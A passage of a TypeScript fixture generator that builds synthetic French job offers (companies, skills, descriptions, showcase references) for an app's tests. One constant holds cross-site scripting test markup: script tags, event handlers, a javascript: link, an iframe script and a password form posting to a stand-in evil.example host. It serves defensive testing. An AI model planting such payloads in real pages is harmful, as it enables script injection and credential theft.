import type { Dice } from './generate.ts';
import {
  COMPETENCE_LEVEL,
  CONTRACT,
  CONTRACT_DURATIONS,
  CONTRACT_TYPES,
  EXPERIENCE,
  INTERNSHIP_DURATIONS,
  JOB_STATUS,
  jobPaths,
  MOTHER_TONGUE_LEVEL,
  PART_TIME,
  plainLabel,
  sectorPaths,
  START_DATES,
  STUDY_LEVELS,
  TELEWORK,
  type JobPath,
  type NomenclatureItem,
  type SectorPath,
} from './nomenclatures.ts';
import {
  distanceKm,
  findPlace,
  fold,
  FRANCE_COUNTRY_CODE,
  isCommune,
  placeMatches,
  type PlaceRecord,
} from './places.ts';

// ---------------------------------------------------------------------------------------------
// JSON shapes, as the offer call answers them.

export interface AdresseOffreJson {
  adresseCodePostal: string | null;
  adresseComplementAdresse: string | null;
  adresseNumeroEtVoie: string | null;
  adresseVille: string | null;
  idPays: number | null;
  id: number | null;
}

export interface AuditJson {
  dateModification: string | null;
  dateCreation: string | null;
}

export interface LieuJson {
  idNomLieu: number | null;
  libelleLieu: string | null;
  adresse: string | null;
}

export type CompetenceKind = 'SAVOIR_FAIRE' | 'SAVOIR_ETRE' | 'LANGUE';

export interface CompetenceJson {
  /**
   * Same value as id below: ten times the offer's id plus the position in the list.
   */
  idOffreCompetence: number | null;
  idNomCompetence: number | null;
  type: CompetenceKind | null;
  libelle: string | null;
  idOffre: number | null;
  /**
   * Null for SAVOIR_ETRE skills, which are built without a level.
   */
  idNomNiveau: number | null;
  numeroVersion: number | null;
  id: number | null;
}

export type ApplicationMode = 'URL_ONLY' | 'EMAIL_ONLY' | 'EMAIL_URL';
export type ClientType = 'CADRE' | 'JD';

/** The 75 keys, in the order the record writes them. */
export interface OfferJson {
  /**
   * Filled when the first place is a commune and the offer is not sparse. A department, region or
   * country has no street address to give.
   */
  adresseOffre: AdresseOffreJson | null;
  audit: AuditJson | null;
  comptePersonnelIdNomOrganisation: number | null;
  datePublication: string | null;
  datePremierePublication: string | null;
  /**
   * A number of months. The field of the same name in OfferIndexEntry holds the id of a duration
   * band instead.
   */
  dureeContrat: number | null;
  idNomNiveauEtude: number | null;
  niveauEtude: string | null;
  id: number;
  idEtablissement: number | null;
  idInterlocuteurDirect: number | null;
  idNomFonction: number | null;
  idNomMetier: number | null;
  idNomMetierLibelle: string | null;
  idNomFonctionInterlocuteur: number | null;
  idNomNiveauExperience: number | null;
  idNomNiveauExperienceLibelle: string | null;
  idNomSecteurActivite: number | null;
  idNomSecteurActiviteLibelle: string | null;
  idSecteurActiviteParent: number | null;
  idSecteurActiviteParentLibelle: string | null;
  idNomSecteurActiviteParentLibelle: string | null;
  idNomStatut: number | null;
  idNomOrigine: number | null;
  idNomTypeContrat: number | null;
  idNomTypeContratLibelle: string | null;
  idNomTypePoste: number | null;
  typePoste: string | null;
  idNomZoneDeplacement: number | null;
  idNomZoneDeplacementLibelle: string | null;
  idResponsable: string | null;
  interlocuteurSuiviFonction: string | null;
  interlocuteurSuiviNom: string | null;
  interlocuteurSuiviPrenom: string | null;
  intitule: string;
  /**
   * Never null but possibly empty. The first place counts most: it supplies the address, the
   * coordinates and the city in the title.
   */
  lieux: LieuJson[];
  /**
   * Null for sparse offers. For normal ones it can also be an empty list, when the variant gives
   * zero skills of all three kinds, as 18 does.
   */
  competences: CompetenceJson[] | null;
  legacyLieux: boolean | null;
  logoEtablissement: string | null;
  nombrePostes: number | null;
  nomCompteEtablissement: string | null;
  nomInterlocuteur: string | null;
  numeroOffre: string;
  offreConfidentielle: boolean;
  offreQualifiee: boolean;
  prenomInterlocuteur: string | null;
  referenceClientOffre: string | null;
  /**
   * Text for display only. The search compares salaryK of the index entry, which may hold a number
   * while this is null or says "Selon profil".
   */
  salaireTexte: string | null;
  tempsPartiel: boolean;
  idNomDureeTempsPartiel: number | null;
  nomDureeTempsPartiel: string | null;
  texteHtml: string | null;
  textePresentation: string | null;
  texteProcessRecrutement: string | null;
  adresseUrlCandidature: string | null;
  typeCandidature: ApplicationMode | null;
  offreSalon: boolean | null;
  latitude: number | null;
  longitude: number | null;
  geolocalisable: boolean | null;
  geolocExacte: boolean | null;
  texteHtmlProfil: string | null;
  texteHtmlEntreprise: string | null;
  datePrisePoste: string | null;
  idNomCiviliteSuivi: number | null;
  enseigne: string | null;
  /**
   * buildOffer leaves this null for each offer; the distance worked out during a search stays
   * inside matchOffers.
   */
  distance: number | null;
  affichageLogo: boolean | null;
  indicateurLm: boolean | null;
  idNomTeletravail: number | null;
  idNomTypeTeletravailLibelle: string | null;
  indicateurFaibleCandidature: boolean | null;
  alreadyApplied: boolean;
  urlVideoEntreprise: string | null;
  onlyCv: boolean;
}

export interface OfferIdJson {
  '@uriOffre': string;
}

export interface SearchAnswerJson {
  resultats: OfferIdJson[];
  /**
   * Counts the matches before paging, so it does not shrink on the last page. For the keyword that
   * forces a total it is larger than the list that can be paged through.
   */
  totalCount: number;
}

/** What the search compares, per offer; holds what the offer JSON does not show (salary, company type…). */
export interface OfferIndexEntry {
  readonly numeroOffre: string;
  readonly typeClient: ClientType;
  /** Milliseconds on the data's local clock. */
  readonly publishedAt: number;
  /** Folded title and folded description, for the keyword search. */
  readonly title: string;
  /**
   * Made from the main description alone. Words that stand only in the profile, the company text
   * or the recruitment process find nothing.
   */
  readonly text: string;
  /**
   * Null when the offer has no position. Such an offer fails any radius filter and comes last when
   * sorting by distance.
   */
  readonly latitude: number | null;
  readonly longitude: number | null;
  /**
   * The places exactly as the offer names them, without the areas around them; a wider place in
   * the criteria is resolved by placeMatches at search time.
   */
  readonly lieuIds: readonly number[];
  /** Yearly gross salary in thousands of euros, also when the offer's text does not give it. */
  readonly salaryK: number | null;
  /** The job, its sub-family and its family. */
  readonly fonctions: readonly number[];
  /** The sector and its parent. */
  readonly secteursActivite: readonly number[];
  readonly typesContrat: readonly number[];
  readonly typesConvention: readonly number[];
  /**
   * Empty when the offer states no level, so a search on any level leaves the offer out. The same
   * goes for typesTeletravail.
   */
  readonly niveauxExperience: readonly number[];
  readonly typesTeletravail: readonly number[];
  /**
   * Id of the duration band the months fall in, not the months. Null for internships, for
   * contracts without an end and for lengths outside the bands.
   */
  readonly dureeContrat: number | null;
  readonly statutPoste: number | null;
  readonly niveauEtude: number | null;
  /**
   * Set for internships only, and then never null: without a start date, or with a month not
   * listed, it is the first entry of START_DATES.
   */
  readonly datePriseDePoste: number | null;
  /**
   * The internship counterpart of dureeContrat, taken from the internship bands; null for
   * executive offers.
   */
  readonly dureeStage: number | null;
}

export interface OfferCatalogue {
  /** The data's "now", a local date-time without zone. */
  now: string;
  /** Every offer that loads. */
  offers: OfferJson[];
  /** Every offer the search can find, the broken ones included. */
  index: OfferIndexEntry[];
  /** References that the search gives but whose offer does not load. */
  broken: { missing: string[]; malformed: string[] };
  /** The body sent for each malformed reference. */
  malformedBodies: Record<string, string>;
}

// ---------------------------------------------------------------------------------------------
// Fixed values the tests and the app's fixtures rely on.

export const PARTNER_ORIGIN = 20382;
export const DIRECT_ORIGIN = 20380;
export const OFFER_PUBLISHED_STATUS = 597100;
export const INTERNSHIP_CONTRACT = CONTRACT.STAGE;

/** Keywords whose CADRE searches (no other criterion) find exactly this many offers, whatever the seed. */
export const KEYWORD_21_RESULTS = 'cryogénie';
export const KEYWORD_22_RESULTS = 'photonique';
export const KEYWORD_NO_RESULT = 'spéléologue';
/** This keyword finds a few dozen offers but the answer claims FORCED_TOTAL_COUNT. */
export const KEYWORD_TOTAL_1500 = 'multisite';
export const FORCED_TOTAL_COUNT = 1500;
/**
 * Chosen marks, not a limit: buildOffers writes the keyword into this many executive offers. At 20
 * per page they fill one page and half of a second.
 */
export const KEYWORD_TOTAL_1500_MATCHES = 30;

/** Offers that are the same for every seed. */
export const SHOWCASE = {
  /** Every section filled, skills of all kinds, YouTube video, qualified, EMAIL_URL, coordinates. */
  FULL: '177400101W',
  /** Partner origin, URL_ONLY. */
  PARTNER: '177400102W',
  /** Confidential company, EMAIL_ONLY, CV only. */
  CONFIDENTIAL: '177400103W',
  /** Title read as Latin-1 from UTF-8 ("IngÃ©nieur qualitÃ© H/F"). */
  MOJIBAKE: '177400104W',
  /** Nearly every optional key null, no place, URL_ONLY to the company site. */
  SPARSE: '177400105W',
  /** Internship (JD, contract 597171), start date, EMAIL_ONLY. */
  INTERNSHIP: '177400106W',
  /** Part-time CDD with a Vimeo video, EMAIL_URL. */
  PART_TIME: '177400107W',
  /** Qualified partner offer with a Dailymotion video, in Paris. */
  PARTNER_VIDEO: '177400108W',
} as const;

/** References that answer 404, and one whose body is not JSON; the newest offers, so page 1 of the default search holds them. */
export const BROKEN = {
  MISSING_CADRE: '177400001W',
  MALFORMED_CADRE: '177400002W',
  MISSING_JD: '177400003W',
} as const;

/**
 * Includes the internships below, so 232 drawn offers are 58 internships and 174 executive offers.
 */
const RANDOM_OFFERS = 232;
const RANDOM_INTERNSHIPS = 58;
/**
 * Drawn offers are numbered from here, 177400200W to 177400431W, which keeps them clear of the
 * fixed offers numbered 1 to 3 and 101 to 108.
 */
const FIRST_RANDOM_SEQ = 200;
const HOUR = 3600 * 1000;
const DAY = 24 * HOUR;
/**
 * Hours before "now" kept free of drawn offers. The oldest fixed offer is 8 hours old, so this
 * must stay above 8 for the fixed offers to remain the newest.
 */
const FIXED_HOURS = 9;
const PUBLICATION_WINDOW_DAYS = 60;

/**
 * The search answers references in this form and the tests cut the prefix off again, so both sides
 * depend on the exact text.
 */
export const offerUri = (numeroOffre: string): string => `offre?numeroOffre=${numeroOffre}`;

// The data clock is naive local time: read and written as if it were UTC so no zone shifts it.
export const toClock = (localDateTime: string): number => Date.parse(`${localDateTime}Z`);
/**
 * Undoes toClock for whole seconds: the first 19 characters of the ISO form drop the milliseconds
 * and the final Z. The value 0 gives 1970-01-01T00:00:00.
 */
export const fromClock = (ms: number): string => new Date(ms).toISOString().slice(0, 19);

/** The text a UTF-8 byte stream gives when read as Latin-1. */
export function mojibake(text: string): string {
  // Each byte becomes the character with the same number. "é" is the two bytes C3 and A9 in UTF-8
  // and so comes out as the two characters "Ã©"; plain ASCII text is unchanged.
  return Array.from(new TextEncoder().encode(text), (byte) => String.fromCharCode(byte)).join('');
}

// ---------------------------------------------------------------------------------------------
// Companies and word pools.

interface Company {
  readonly id: number;
  readonly name: string;
  /**
   * Key for companyNamed, and part of the logo path, the career link and the client reference, so
   * it has to be unique and fit for a web address.
   */
  readonly slug: string;
  readonly typeConvention: number;
  /**
   * Must be the id of a sector in sectorPaths, since sectorPath throws on an unknown one.
   */
  readonly sector: number;
  /**
   * Id of the place where most of the company's offers are located. If it is not among the places,
   * drawPlan uses a random commune instead.
   */
  readonly home: number;
  readonly logo: boolean;
  readonly staff: string;
}

const T = {
  GROUPE: 102001,
  ETI: 102002,
  PME: 102003,
  STARTUP: 102004,
  CABINET: 102005,
  INTERIM: 102006,
  PUBLIC: 102007,
  ASSO: 102008,
} as const;

/**
 * Takes the fields by position to keep the table below to one row per company. The type, sector
 * and home are all plain numbers, so the compiler does not notice when two of them are swapped.
 */
const company = (
  id: number,
  name: string,
  slug: string,
  typeConvention: number,
  sector: number,
  home: number,
  logo: boolean,
  staff: string,
): Company => ({ id, name, slug, typeConvention, sector, home, logo, staff });

/**
 * Companies are picked by position, so adding, removing or moving a row changes the offers that a
 * given seed produces.
 */
const COMPANIES: readonly Company[] = [
  company(52011, 'Hexalys', 'hexalys', T.ETI, 101591, 44109, true, '1 800'),
  company(52024, 'Ondalis Énergie', 'ondalis', T.GROUPE, 101521, 92026, true, '12 000'),
  company(52037, 'Brisach Ingénierie', 'brisach', T.ETI, 101621, 31555, true, '2 400'),
  company(52040, 'Maison Verdier', 'verdier', T.PME, 101512, 33063, false, '180'),
  company(52053, 'Cabinet Lormont Recrutement', 'lormont', T.CABINET, 101611, 75056, true, '45'),
  company(52066, 'Télmanis', 'telmanis', T.GROUPE, 101582, 92040, true, '9 500'),
  company(52079, 'Banque Coopérative du Littoral', 'bcl', T.GROUPE, 101601, 44162, true, '6 200'),
  company(52082, 'Nortéa Logistique', 'nortea', T.ETI, 101563, 59009, false, '1 100'),
  company(52095, 'Quantelis', 'quantelis', T.STARTUP, 101581, 75056, true, '60'),
  company(52108, 'Kermaren Industrie', 'kermaren', T.PME, 101534, 44184, false, '230'),
  company(52111, 'Opaline Cosmétiques', 'opaline', T.ETI, 101533, 69123, true, '900'),
  company(52124, 'Ferrant Construction', 'ferrant', T.GROUPE, 101541, 92063, true, '15 000'),
  company(52137, 'Dunéa Assurances', 'dunea', T.GROUPE, 101602, 79191, true, '4 300'),
  company(52140, 'Helvane Software', 'helvane', T.STARTUP, 101581, 38185, false, '85'),
  company(52153, 'Clarimmo', 'clarimmo', T.PME, 101543, 13055, false, '120'),
  company(52166, 'Veloria Mobilités', 'veloria', T.ETI, 101562, 69266, true, '2 000'),
  company(52179, 'Astrée Conseil', 'astree', T.PME, 101611, 75056, true, '150'),
  company(52182, 'Groupe hospitalier Pléiade', 'pleiade', T.ETI, 101631, 33318, false, '3 100'),
  company(52195, 'Cortexia Data', 'cortexia', T.STARTUP, 101592, 92044, true, '70'),
  company(52208, 'Mistral Aéro Services', 'mistral-aero', T.ETI, 101531, 31069, true, '1 500'),
  company(52211, 'Bocage Gourmand', 'bocage', T.PME, 101512, 79202, false, '140'),
  company(52224, 'Ligérienne des Eaux', 'ligerienne', T.ETI, 101522, 44109, false, '700'),
  company(52237, 'Novaterra Environnement', 'novaterra', T.PME, 101522, 13001, true, '210'),
  company(52240, 'Céladon Hôtels', 'celadon', T.GROUPE, 101571, 75056, true, '8 000'),
  company(52253, 'Alizé Transports', 'alize', T.PME, 101561, 62041, false, '320'),
  company(52266, 'Horizon Intérim', 'horizon-interim', T.INTERIM, 101611, 62498, false, '400'),
  company(52279, 'Agglomération Sud-Loire', 'sud-loire', T.PUBLIC, 101652, 44184, false, '1 200'),
  company(52282, 'Institut Vauban de Recherche', 'vauban', T.ASSO, 101622, 78640, true, '350'),
  company(52295, 'Aubépine Distribution', 'aubepine', T.GROUPE, 101551, 69259, true, '22 000'),
  company(52308, 'Calvéo', 'calveo', T.STARTUP, 101553, 59512, true, '95'),
  company(52311, 'Campus Atlantique Formation', 'campus-atlantique', T.ASSO, 101642, 33281, false, '160'),
  company(52324, 'Transmanche Fret', 'transmanche', T.PME, 101561, 62193, false, '260'),
];

/**
 * Needs an entry for each company type in use; a type without one would put the word "undefined"
 * into the company text.
 */
const COMPANY_PHRASE: Record<number, string> = {
  [T.GROUPE]: 'est un groupe international',
  [T.ETI]: 'est une entreprise de taille intermédiaire en forte croissance',
  [T.PME]: 'est une PME familiale reconnue',
  [T.STARTUP]: 'est une start-up innovante',
  [T.CABINET]: 'est un cabinet de recrutement spécialisé',
  [T.INTERIM]: 'est un réseau d’agences d’emploi',
  [T.PUBLIC]: 'est une collectivité territoriale',
  [T.ASSO]: 'est une structure associative',
};

/**
 * Keyed by job family. buildDescription puts the value after "Rattaché(e) au", so each title has
 * to be masculine and start with a consonant.
 */
const MANAGERS: Record<number, string> = {
  600100: 'directeur des systèmes d’information',
  600200: 'directeur commercial',
  600300: 'directeur administratif et financier',
  600400: 'responsable du bureau d’études',
  600500: 'directeur de site',
  600600: 'directeur d’établissement',
  600700: 'président',
};

/**
 * Keyed by job family, and each family that can be drawn needs a list. A description takes up to
 * four neighbouring entries, so a list needs at least four to avoid repeating a mission.
 */
const MISSIONS: Record<number, readonly string[]> = {
  600100: [
    'Concevoir et développer de nouvelles fonctionnalités',
    'Participer aux revues de code et à l’amélioration continue',
    'Rédiger la documentation technique',
    'Assurer le maintien en conditions opérationnelles des applications',
    'Accompagner les équipes métier dans l’expression de leurs besoins',
    'Contribuer aux choix d’architecture',
  ],
  600200: [
    'Développer un portefeuille de clients',
    'Construire et suivre le plan d’actions commerciales',
    'Négocier les conditions contractuelles',
    'Analyser le marché et la concurrence',
    'Piloter les campagnes de communication',
    'Assurer le reporting auprès de la direction',
  ],
  600300: [
    'Produire les états financiers mensuels',
    'Piloter le processus budgétaire',
    'Garantir la conformité réglementaire',
    'Animer les relations avec les commissaires aux comptes',
    'Accompagner les managers au quotidien',
    'Conduire les projets d’amélioration des processus',
  ],
  600400: [
    'Réaliser les études de conception',
    'Rédiger les cahiers des charges',
    'Piloter les essais et les qualifications',
    'Assurer la veille technologique',
    'Travailler en lien étroit avec la production',
    'Présenter les résultats aux clients',
  ],
  600500: [
    'Organiser et planifier l’activité des équipes',
    'Garantir le respect des règles de sécurité',
    'Optimiser les coûts et les délais',
    'Suivre les indicateurs de performance',
    'Piloter les sous-traitants',
    'Animer les démarches d’amélioration continue',
  ],
  600600: [
    'Coordonner des équipes pluridisciplinaires',
    'Garantir la qualité de la prise en charge',
    'Participer aux projets d’établissement',
    'Assurer le suivi réglementaire',
    'Développer les partenariats locaux',
    'Animer une équipe de proximité',
  ],
  600700: [
    'Définir et déployer la stratégie',
    'Piloter le compte de résultat',
    'Manager le comité de direction',
    'Représenter l’entreprise auprès des partenaires',
    'Conduire la transformation de l’organisation',
  ],
};

const LEADERSHIP_TITLES = ['Directeur général adjoint', 'Directeur de business unit', 'Directeur de site'];

type Skill = readonly [id: number, label: string];

const EXPERTISE: Record<number, readonly Skill[]> = {
  600100: [
    [610101, 'Java'],
    [610102, 'Spring Boot'],
    [610103, 'TypeScript'],
    [610104, 'React'],
    [610105, 'Kubernetes'],
    [610106, 'AWS'],
    [610107, 'Python'],
    [610108, 'SQL'],
    [610109, 'Méthodes agiles'],
  ],
  600200: [
    [610201, 'Négociation commerciale'],
    [610202, 'Prospection'],
    [610203, 'CRM Salesforce'],
    [610204, 'Marketing digital'],
    [610205, 'Référencement naturel (SEO)'],
  ],
  600300: [
    [610301, 'Normes IFRS'],
    [610302, 'Consolidation'],
    [610303, 'SAP FI'],
    [610304, 'Excel avancé'],
    [610305, 'Paie'],
    [610306, 'Droit social'],
  ],
  600400: [
    [610401, 'CAO CATIA'],
    [610402, 'SolidWorks'],
    [610403, 'Électronique embarquée'],
    [610404, 'Plans d’expériences'],
    [610405, 'ISO 9001'],
    [610406, 'AMDEC'],
  ],
  600500: [
    [610501, 'Lean management'],
    [610502, 'GMAO'],
    [610503, 'AutoCAD'],
    [610504, 'Gestion de chantier'],
    [610505, 'Achats industriels'],
    [610506, 'WMS'],
  ],
  600600: [
    [610601, 'Bonnes pratiques cliniques'],
    [610602, 'Réglementation pharmaceutique'],
    [610603, 'Management d’équipe'],
    [610604, 'Conduite du changement'],
  ],
  600700: [
    [610603, 'Management d’équipe'],
    [610604, 'Conduite du changement'],
    [610701, 'Pilotage stratégique'],
    [610702, 'Gestion d’un P&L'],
  ],
};

/**
 * buildCompetences takes at most two of these, five positions apart. With eight entries those are
 * always different; a list of five would give the same one twice.
 */
const SOFT_SKILLS: readonly Skill[] = [
  [620001, 'Rigueur'],
  [620002, 'Esprit d’équipe'],
  [620003, 'Autonomie'],
  [620004, 'Sens de l’écoute'],
  [620005, 'Capacité d’analyse'],
  [620006, 'Force de proposition'],
  [620007, 'Adaptabilité'],
  [620008, 'Leadership'],
];

const LANGUAGES: readonly Skill[] = [
  [630001, 'Anglais'],
  [630002, 'Allemand'],
  [630003, 'Espagnol'],
  [630004, 'Italien'],
];

/**
 * The order of the ids matters, because levels are picked from this list by position.
 */
const SKILL_LEVEL_IDS = Object.values(COMPETENCE_LEVEL);

const FIRST_NAMES = [
  'Camille',
  'Julien',
  'Sophie',
  'Thomas',
  'Claire',
  'Nicolas',
  'Élodie',
  'Maxime',
  'Aurélie',
  'Hugo',
  'Inès',
  'Mathieu',
];
const LAST_NAMES = [
  'Martin',
  'Bernard',
  'Lefèvre',
  'Moreau',
  'Girard',
  'Roux',
  'Fournier',
  'Lambert',
  'Bonnet',
  'Chevalier',
  'Gauthier',
  'Perrin',
];
const CONTACT_ROLES = [
  'Chargée de recrutement',
  'Responsable RH',
  'Talent acquisition manager',
  'Directeur technique',
  'Consultant recrutement',
];
const STREETS = [
  'rue de la République',
  'avenue Jean Jaurès',
  'boulevard Victor Hugo',
  'rue Nationale',
  'quai des Chartrons',
  'allée des Tilleuls',
  'rue du Général Leclerc',
  'place de la Gare',
];
const PROCESSES = [
  '<p>Un premier échange téléphonique avec notre chargée de recrutement, puis deux entretiens avec le manager et l’équipe.</p>',
  '<p>Entretien RH, étude de cas à présenter, puis rencontre avec la direction.</p>',
  '<p>Après un entretien avec notre cabinet, vous rencontrerez le client final.</p>',
];
const ADVICE = [
  '<p>Expliquez dans votre message ce qui vous attire dans ce poste.</p>',
  '<p>Mettez en avant vos réalisations chiffrées et vos projets marquants.</p>',
];
const QUALITIES = [
  'votre rigueur',
  'votre sens du service',
  'votre goût du travail en équipe',
  'votre capacité d’analyse',
  'votre curiosité',
  'votre aisance relationnelle',
];
const TRAVEL: readonly NomenclatureItem[] = [
  { id: 20601, label: 'Aucun déplacement' },
  { id: 20602, label: 'Déplacements ponctuels' },
  { id: 20603, label: 'Déplacements régionaux' },
  { id: 20604, label: 'Déplacements nationaux' },
  { id: 20605, label: 'Déplacements internationaux' },
];
const CIVILITY = { MONSIEUR: 20701, MADAME: 20702 } as const;

/**
 * Each sentence must contain its own key, since that word is what makes the offer findable. The
 * words must stay out of the other texts used in executive offers, or the fixed totals of 21, 22
 * and 30 would no longer hold.
 */
const MARKER_SENTENCES = {
  [KEYWORD_21_RESULTS]: '<p>Une première expérience en cryogénie serait appréciée.</p>',
  [KEYWORD_22_RESULTS]: '<p>Des connaissances en photonique sont un atout.</p>',
  [KEYWORD_TOTAL_1500]: '<p>Poste multisite : déplacements réguliers entre nos implantations.</p>',
} as const;
type Marker = keyof typeof MARKER_SENTENCES;

// ---------------------------------------------------------------------------------------------
// One offer is first described by a plan (drawn, or written out for the showcase), then built.

type Richness = 'full' | 'normal' | 'sparse';

/**
 * Holds every choice made for an offer, so that building needs neither the dice nor the list of
 * places. The same plan therefore gives the same offer, and the hand-written offers go through the
 * same code as the drawn ones.
 */
interface OfferPlan {
  /**
   * Gives the reference, the offer's id and several other ids by adding a fixed base, so two plans
   * must not share it.
   */
  seq: number;
  numeroOffre: string;
  typeClient: ClientType;
  richness: Richness;
  path: JobPath;
  sector: SectorPath;
  company: Company;
  confidential: boolean;
  /**
   * May be empty; the code that builds the offer reads the first entry as possibly undefined.
   */
  lieux: readonly PlaceRecord[];
  geo: { latitude: number; longitude: number; exact: boolean } | null;
  publishedAt: number;
  /**
   * Equal to publishedAt unless the offer was published again later; never after it.
   */
  firstPublishedAt: number;
  contract: NomenclatureItem;
  months: number | null;
  startDate: string | null;
  experience: NomenclatureItem | null;
  study: NomenclatureItem | null;
  telework: NomenclatureItem | null;
  status: NomenclatureItem | null;
  travel: NomenclatureItem | null;
  /**
   * Kept apart from salaryText on purpose: the search filters on this number even when the text
   * hides it. Null means unknown, and any salary filter then leaves the offer out.
   */
  salaryK: number | null;
  salaryText: string | null;
  partTime: boolean;
  partTimeItem: NomenclatureItem | null;
  partner: boolean;
  qualified: boolean;
  video: string | null;
  mojibakeTitle: boolean;
  mode: ApplicationMode;
  onlyCv: boolean;
  positions: number | null;
  /** Chooses wordings, so that a plan alone decides the offer. */
  variant: number;
  titleStyle: number;
  /**
   * Set by buildOffers after the drawing. The matching sentence is added to the description, which
   * is where the keyword search finds it.
   */
  marker: Marker | null;
}

/**
 * Throws on an unknown id, so a wrong constant in a plan stops the generation instead of producing
 * an offer with a missing label.
 */
const byId = (items: readonly NomenclatureItem[], id: number): NomenclatureItem => {
  const found = items.find((it) => it.id === id);
  if (found === undefined) throw new Error(`No item ${id}`);
  return found;
};

/**
 * Picks by position and wraps round, so any whole number can serve as a choice. With 4 items, 7
 * gives index 3 and -1 also gives 3; the second remainder is needed for negative numbers. The list
 * must not be empty.
 */
const at = <T>(items: readonly T[], n: number): T => items[((n % items.length) + items.length) % items.length];

const lowerFirst = (text: string): string => text.charAt(0).toLowerCase() + text.slice(1);

// French elides "que" and "de" before a vowel sound.
const elides = (next: string): boolean => /^[aeiouyàâéèêîôûh]/i.test(next);
/**
 * Gives "qu’ingénieur" but "que développeur". The typographic apostrophe matches the other texts.
 */
const que = (next: string): string => (elides(next) ? `qu’${next}` : `que ${next}`);
const de = (next: string): string => (elides(next) ? `d’${next}` : `de ${next}`);

/**
 * The variant decides the title when there is no job, so the offer's title and its description
 * name the same function.
 */
function jobLabel(path: JobPath, variant: number): string {
  return path.job?.label ?? at(LEADERSHIP_TITLES, variant);
}

function buildTitle(plan: OfferPlan): string {
  const label = jobLabel(plan.path, plan.variant);
  const city = plan.lieux[0]?.name;
  let title: string;
  if (plan.typeClient === 'JD') {
    title =
      plan.titleStyle % 2 === 0 ? `Stage - Assistant ${lowerFirst(label)} H/F` : `Stagiaire ${lowerFirst(label)} (H/F)`;
  } else {
    switch (plan.titleStyle % 4) {
      case 0:
        title = `${label} H/F`;
        break;
      case 1:
        title = `${label} (H/F)`;
        break;
      case 2:
        title = `${label} senior H/F`;
        break;
      default:
        title = city === undefined ? `${label} H/F` : `${label} - ${city} H/F`;
    }
  }
  return plan.mojibakeTitle ? mojibake(title) : title;
}

function buildDescription(plan: OfferPlan): string {
  const label = lowerFirst(jobLabel(plan.path, plan.variant));
  // A confidential offer speaks of "notre client", so a search on the company's name does not find
  // it through its description.
  const who = plan.confidential ? 'notre client' : plan.company.name;
  const manager = MANAGERS[plan.path.family.id];
  const missions = MISSIONS[plan.path.family.id];
  const count = plan.richness === 'sparse' ? 2 : 3 + (plan.variant % 2);
  // Takes neighbouring missions starting at the variant. With variant 7 and six missions, four
  // items are wanted and the indexes are 1, 2, 3 and 4.
  const items = Array.from({ length: count }, (_, i) => `<li>${at(missions, plan.variant + i)}.</li>`).join('');
  const intro =
    plan.typeClient === 'JD'
      ? `<p>Au sein ${de(who)}, vous accompagnez l’équipe en place comme ${label} en stage.</p>`
      : `<p>Rattaché(e) au ${manager}, vous rejoignez ${who} en tant ${que(label)}.</p>`;
  const benefits =
    plan.richness === 'full' ? '<p>Avantages : RTT, mutuelle prise en charge à 70 %, restaurant d’entreprise.</p>' : '';
  // Added whatever the richness, so a sparse offer chosen for a marker is still found by its
  // keyword.
  const marker = plan.marker === null ? '' : MARKER_SENTENCES[plan.marker];
  return `${intro}<p><strong>Vos missions :</strong></p><ul>${items}</ul>${benefits}${marker}`;
}

function buildProfile(plan: OfferPlan): string {
  // The fallback completes the sentence as "De formation supérieure" when the offer states no
  // study level.
  const study = plan.study?.label ?? 'supérieure';
  const experience =
    plan.experience === null ? '' : ` Niveau d’expérience attendu : ${lowerFirst(plan.experience.label)}.`;
  // The two qualities are three positions apart in a list of six, so they always differ.
  return (
    `<p>De formation ${study}, vous souhaitez mettre vos compétences au service d’un projet ambitieux.${experience}</p>` +
    `<p>Vous êtes reconnu(e) pour ${at(QUALITIES, plan.variant)} et ${at(QUALITIES, plan.variant + 3)}.</p>`
  );
}

/** Set by any markup below that would run: the app must leave it unset. */
export const INJECTED_FLAG = '__kivoInjected';

/**
 * The showcase offer's company text carries links the app opens (web and mail) and markup that must
 * never run in it: a script, event handlers, a "javascript:" link, a frame and a form.
 */
export const HOSTILE_COMPANY_HTML = [
  '<p>Découvrez nos métiers sur <a href="https://www.hexalys.example/carrieres" target="_top">notre site carrières</a>',
  ' ou <a href="mailto:recrutement@hexalys.example">écrivez-nous</a>.</p>',
  `<script>window.${INJECTED_FLAG} = 'script'</script>`,
  `<img src="/nowhere.png" onerror="window.${INJECTED_FLAG} = 'onerror'">`,
  `<p onclick="window.${INJECTED_FLAG} = 'onclick'" data-testid="hostile_paragraph">Nos engagements RSE.</p>`,
  `<a href="javascript:window.${INJECTED_FLAG} = 'javascript'" data-testid="hostile_link">En savoir plus</a>`,
  `<iframe srcdoc="<script>parent.${INJECTED_FLAG} = 'frame'</script>"></iframe>`,
  `<svg><animate onbegin="window.${INJECTED_FLAG} = 'svg'" attributeName="x" dur="1s"></animate></svg>`,
  '<form action="https://evil.example/steal"><input name="password"></form>',
].join('');

function buildCompanyText(plan: OfferPlan): string {
  // Comes before the confidential test and is tied to a single reference: no other offer carries
  // the additional markup.
  if (plan.numeroOffre === SHOWCASE.FULL) {
    return `<p><strong>${plan.company.name}</strong> ${COMPANY_PHRASE[plan.company.typeConvention]} qui compte ${plan.company.staff} collaborateurs.</p>${HOSTILE_COMPANY_HTML}`;
  }
  if (plan.confidential) {
    // Names the parent sector and the staff size in place of the company.
    return `<p>Notre client, acteur reconnu du secteur ${lowerFirst(plainLabel(plan.sector.parent.label))}, compte plus de ${plan.company.staff} collaborateurs.</p>`;
  }
  return `<p><strong>${plan.company.name}</strong> ${COMPANY_PHRASE[plan.company.typeConvention]} qui compte ${plan.company.staff} collaborateurs.</p>`;
}

function buildCompetences(plan: OfferPlan, offerId: number): CompetenceJson[] | null {
  if (plan.richness === 'sparse') return null;
  const wanted: [CompetenceKind, Skill, number | null][] = [];
  const expertise = EXPERTISE[plan.path.family.id];
  // Full offers get three or four skills and normal ones none to two, depending on the variant.
  // The counts for the other two kinds use shifted bits of the same number, so that the three do
  // not simply rise and fall together.
  const expertiseCount = plan.richness === 'full' ? 3 + (plan.variant % 2) : plan.variant % 3;
  for (let i = 0; i < expertiseCount; i++) {
    // The level moves on by two positions per skill while the skill moves by one, which varies the
    // pairs.
    wanted.push(['SAVOIR_FAIRE', at(expertise, plan.variant + i), at(SKILL_LEVEL_IDS, plan.variant + 2 * i)]);
  }
  const softCount = plan.richness === 'full' ? 2 : (plan.variant >> 1) % 3;
  for (let i = 0; i < softCount; i++) wanted.push(['SAVOIR_ETRE', at(SOFT_SKILLS, plan.variant + 5 * i), null]);
  // A normal offer has at most one language. The second one, the only one that can get the
  // mother-tongue level, therefore appears in full offers alone.
